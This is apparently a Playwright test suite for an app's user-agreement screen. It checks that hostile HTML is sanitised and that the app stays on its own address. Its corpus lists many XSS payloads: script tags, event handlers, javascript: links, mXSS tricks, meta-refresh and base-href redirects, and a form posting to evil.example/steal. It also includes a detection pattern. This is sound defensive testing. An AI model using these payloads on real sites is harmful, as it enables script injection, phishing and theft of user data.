import assert from 'node:assert/strict';
import { test } from 'node:test';
import type { Page } from 'playwright-core';
import type { DemoServer } from '../server/app';
import { HERE, openProbe, type Probe, topIs, topPage, waitUntil } from './fault_kit';
import { quiet } from './gestures';
import { serveThisFile } from './harness';

/**
 * Hostile HTML as the agreement text: each snippet tries to run script (it would set `window.__pwned` or
 * open a browser dialog), to link away, to load another document, or to restyle or redirect the app. Nothing
 * may run, no such link or attribute may survive in the shown DOM, and after every element of the body has
 * been clicked the app is still on its own address, on the agreement screen.
 */

const CORPUS: Array<[name: string, html: string]> = [
  ['script tag', '<p>正文</p><script>window.__pwned = "script"</script>'],
  ['broken picture with onerror', '<img src="x" onerror="window.__pwned = \'onerror\'">'],
  ['javascript: link', '<a href="javascript:window.__pwned=\'link\'">服务条款</a>'],
  ['mixed-case javascript: link with spaces', '<a href="  JaVaScRiPt:window.__pwned=\'case\'">条款</a>'],
  ['javascript: link with a tab entity', '<a href="jav&#x09;ascript:window.__pwned=\'tab\'">条款</a>'],
  ['data: link', '<a href="data:text/html,<script>alert(\'data\')</script>">数据链接</a>'],
  ['https link with target', '<a href="https://evil.example/phish" target="_blank" rel="opener">外部链接</a>'],
  ['SVG onload', '<svg onload="window.__pwned=\'svg\'"><circle r="10"></circle></svg>'],
  [
    'SVG link',
    '<svg><a xlink:href="javascript:window.__pwned=\'svglink\'"><text x="10" y="20">SVG链接</text></a></svg>',
  ],
  ['SVG animate', '<svg><animate onbegin="window.__pwned=\'animate\'" attributeName="x" dur="1s"></animate></svg>'],
  [
    'SVG use of a data: document',
    "<svg><use href=\"data:image/svg+xml,&lt;svg id='x' xmlns='http://www.w3.org/2000/svg'&gt;&lt;image href='1' onerror='alert(1)'/&gt;&lt;/svg&gt;#x\"></use></svg>",
  ],
  ['iframe javascript:', '<iframe src="javascript:parent.__pwned=\'iframe\'"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__pwned=\'srcdoc\'</script>"></iframe>'],
  ['iframe of another site', '<iframe src="https://evil.example/frame"></iframe>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>跳转</p>'],
  ['base href', '<base href="https://evil.example/"><p>基准地址</p>'],
  [
    'form action',
    '<form action="https://evil.example/steal" method="post"><input name="q" value="1"><button>提交</button></form>',
  ],
  ['button formaction', '<button formaction="javascript:window.__pwned=\'formaction\'">提交</button>'],
  [
    'CSS expression and javascript: url',
    "<div style=\"width: expression(alert('css')); background: url(javascript:window.__pwned='css')\">样式</div>",
  ],
  ['style sheet', "<style>body { display: none } * { background: url(javascript:alert('sheet')) }</style>"],
  [
    'object and embed',
    '<object data="javascript:window.__pwned=\'object\'"></object><embed src="javascript:alert(1)">',
  ],
  ['mXSS through math and style', '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=\'mxss\'">'],
  [
    'mXSS through noscript',
    '<noscript><p title="</noscript><img src=x onerror=window.__pwned=\'noscript\'>"></p></noscript>',
  ],
  ['details ontoggle', '<details open ontoggle="window.__pwned=\'toggle\'"><summary>展开</summary>内容</details>'],
  ['input autofocus onfocus', '<input autofocus onfocus="window.__pwned=\'focus\'">'],
  ['video source onerror', '<video><source onerror="window.__pwned=\'video\'"></video>'],
  ['onclick on a block', '<div onclick="window.__pwned=\'click\'">点击这里</div>'],
  ['autoplaying audio', '<audio src="https://evil.example/hostile-a.mp3" autoplay controls></audio>'],
  ['autoplaying video', '<video src="https://evil.example/hostile-v.mp4" autoplay muted playsinline></video>'],
  ['image-set of a same-site address', '<div style="background-image: image-set(\'/hostile-set.png\' 1x)">图集</div>'],
  [
    '-webkit-image-set of a same-site address',
    '<div style="background-image: -webkit-image-set(url(/hostile-webkit.png) 1x)">图集</div>',
  ],
  ['src() of a same-site address', '<div style="background-image: src(\'/hostile-src.png\')">图源</div>'],
  [
    'ids and names standing in for the page globals',
    '<a id="TrovaNativeBridge">桥</a><img name="hostileName" src="https://evil.example/i.png"><p id="hostileId">段</p>',
  ],
  [
    'image map area',
    '<img src="https://evil.example/map.png" usemap="#m"><map name="m"><area href="javascript:window.__pwned=\'area\'" shape="rect" coords="0,0,100,100"></map>',
  ],
];

/**
 * Kept in lower case because `survivors` looks up the lower-cased tag name. Tags such as `svg`,
 * `math`, `img` and `a` are not listed, so they may stay in the text, but their attributes are
 * still checked.
 */
const FORBIDDEN_TAGS = [
  'script',
  'iframe',
  'frame',
  'frameset',
  'object',
  'embed',
  'form',
  'input',
  'button',
  'textarea',
  'select',
  'meta',
  'base',
  'link',
  'style',
  'dialog',
  'audio',
  'video',
];

let server: DemoServer;
serveThisFile((s) => {
  server = s;
});

/** What survived in the shown text that should not have. */
async function survivors(page: Page): Promise<string[]> {
  // The callback runs inside the browser, where this module's constants do not exist, so the tag
  // list goes in as an argument. If the sanitised body was never drawn, the locator finds no
  // element and the call times out instead of reporting an empty list.
  return topPage(page)
    .locator('.agreement-text .safe-html')
    .evaluate((root, forbidden) => {
      const found: string[] = [];
      for (const el of root.querySelectorAll('*')) {
        const tag = el.tagName.toLowerCase();
        if (forbidden.includes(tag)) found.push(`<${tag}>`);
        // The parser has already decoded entities in `a.value`, so the tab entity arrives as a
        // real tab and is dropped below; the mixed-case link loses its blanks and capitals. Both
        // then compare as `javascript:`.
        for (const a of el.attributes) {
          const name = a.name.toLowerCase();
          // Browsers skip blanks and control characters inside a scheme: compare without them.
          const value = [...a.value]
            .filter((ch) => ch.charCodeAt(0) > 0x20)
            .join('')
            .toLowerCase();
          if (name.startsWith('on')) found.push(`${tag}[${name}]`);
          // These names are reported whatever their value, so even a plain https `href` counts as
          // a survivor. `src` is not among them: a picture may keep its address unless the pattern
          // below matches it.
          if (['href', 'xlink:href', 'action', 'formaction', 'srcdoc', 'target', 'ping', 'http-equiv'].includes(name))
            found.push(`${tag}[${name}]`);
          if (/javascript:|vbscript:|data:text\/html|expression\(|\/hostile-/.test(value))
            found.push(`${tag}[${name}=${a.value}]`);
          // Ids and names are prefixed, so none can stand in for a global of the page.
          if ((name === 'id' || name === 'name') && !a.value.startsWith('user-content-'))
            found.push(`${tag}[${name}=${a.value}]`);
        }
      }
      return found;
    }, FORBIDDEN_TAGS);
}

/** Clicks every element of the shown text: visible ones as the user would, the others by a click event. */
async function clickEverything(page: Page): Promise<void> {
  const all = await topPage(page).locator('.agreement-text .safe-html *').all();
  for (const el of all) {
    // Forced clicks skip the checks for covered or moving elements, and a failed click is
    // swallowed because an element may vanish or be out of reach. The verdict comes from the
    // caller's assertions afterwards, not from whether a click worked.
    if (await el.isVisible().catch(() => false)) await el.click({ force: true, timeout: 1000 }).catch(() => {});
    else await el.dispatchEvent('click').catch(() => {});
  }
}

async function showAgreement(p: Probe, served: { html: string }, html: string): Promise<void> {
  served.html = html;
  await topPage(p.page).getByText('《用户协议》', { exact: true }).click();
  await topIs(p.page, '.agreement-text');
  // The text has arrived once the body is drawn from it (an empty result draws nothing).
  await waitUntil(p.page, async () => served.html === '', 'the agreement text was asked for');
  await quiet(p.page);
}

/** Answers auth_info with `served.html` once (then with the empty text). */
async function serveAgreement(page: Page, served: { html: string }): Promise<void> {
  await page.route(
    (url) => url.pathname === '/app/Account/auth_info',
    async (route) => {
      const content = served.html;
      served.html = '';
      await route.fulfill({
        contentType: 'application/json; charset=utf-8',
        body: JSON.stringify({ code: 200, msg: '获取成功', data: { content } }),
      });
    },
  );
}

test('an agreement text over the size limit is not sanitised: the blank body shows at once and Back works', async () => {
  const served = { html: '' };
  const p = await openProbe(server, { location: HERE, routes: (page) => serveAgreement(page, served) });
  const { page } = p;
  try {
    await topIs(page, '.xieyi-card', 15_000);
    // 300 KB of nested tags: sanitising it would hold the page for many seconds.
    const started = Date.now();
    // 28,000 repeats of an 11-character pair of opening tags make 308,000 characters, and as none
    // is closed the nesting would go 56,000 elements deep.
    await showAgreement(p, served, `<p>第一条</p>${'<div><span>'.repeat(28_000)}`);
    // The harmless first paragraph must be missing too, which shows that the whole text was
    // dropped and not cut at the limit.
    assert.equal((await topPage(page).locator('.agreement-text').textContent()) ?? '', '', 'the body stays blank');
    await topPage(page).getByRole('button', { name: '返回' }).click();
    await topIs(page, '.xieyi-card', 2000);
    assert.ok(Date.now() - started < 5000, `the page answered at once (${Date.now() - started} ms)`);
    assert.deepEqual(p.problems, []);
  } finally {
    await p.close();
  }
});

test('hostile agreement HTML runs nothing, keeps no link and never leaves the app', async () => {
  const served = { html: '' };
  const external: string[] = [];
  const sameSite: string[] = [];
  const p = await openProbe(server, {
    location: HERE,
    async routes(page) {
      await serveAgreement(page, served);
      await page.route(
        (url) => url.pathname.startsWith('/hostile-'),
        async (route) => {
          sameSite.push(route.request().url());
          await route.fulfill({ status: 204, body: '' });
        },
      );
      // Whatever reaches for another site is answered with nothing and noted.
      await page.route(
        (url) => url.hostname !== '127.0.0.1',
        async (route) => {
          external.push(`${route.request().resourceType()} ${route.request().url()}`);
          await route.fulfill({ status: 204, body: '' });
        },
      );
    },
  });
  const popups: string[] = [];
  p.s.context.on('page', (pg) => popups.push(pg.url()));
  const { page } = p;
  try {
    await topIs(page, '.xieyi-card', 15_000);
    const home = page.url();
    const baseURI = await page.evaluate(() => document.baseURI);
    const runs: Array<[string, string]> = [...CORPUS, ['the whole corpus at once', CORPUS.map((c) => c[1]).join('\n')]];
    for (const [name, html] of runs) {
      await showAgreement(p, served, `<h3>服务使用协议</h3><p>第一条</p>${html}<p>最后一条</p>`);
      assert.deepEqual(await survivors(page), [], `${name}: nothing dangerous survives`);
      // The text around the snippet still shows (an unclosed snippet may swallow what follows it).
      assert.match((await topPage(page).locator('.agreement-text').textContent()) ?? '', /第一条/, name);
      await clickEverything(page);
      await quiet(page);
      assert.equal(page.url(), home, `${name}: the app keeps its address`);
      assert.equal(await page.evaluate(() => document.baseURI), baseURI, `${name}: the base address is the app's`);
      assert.equal(await page.evaluate(() => document.querySelectorAll('meta[http-equiv], base').length), 0, name);
      assert.equal(
        await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned),
        undefined,
        `${name}: no script ran`,
      );
      assert.deepEqual(
        await page.evaluate(() => {
          const w = window as unknown as Record<string, unknown>;
          return [typeof w.TrovaNativeBridge, typeof w.hostileName, typeof w.hostileId];
        }),
        ['undefined', 'undefined', 'undefined'],
        `${name}: no element stands in for the host bridge`,
      );
      await topIs(page, '.agreement-text', 1000);
      // The title bar's back arrow still closes the screen.
      await topPage(page).getByRole('button', { name: '返回' }).click();
      await topIs(page, '.xieyi-card');
    }
    assert.deepEqual(p.dialogs, [], 'no alert, confirm or prompt opened');
    assert.deepEqual(popups, [], 'no window opened');
    assert.deepEqual(sameSite, [], 'no style loaded from an address that is not a web one');
    // Pictures may load from any http(s) address; nothing else may go to another site.
    assert.deepEqual(
      external.filter((e) => !e.startsWith('image ')),
      [],
      'nothing but pictures is fetched from another site',
    );
    assert.deepEqual(p.problems, []);
  } finally {
    await p.close();
  }
});
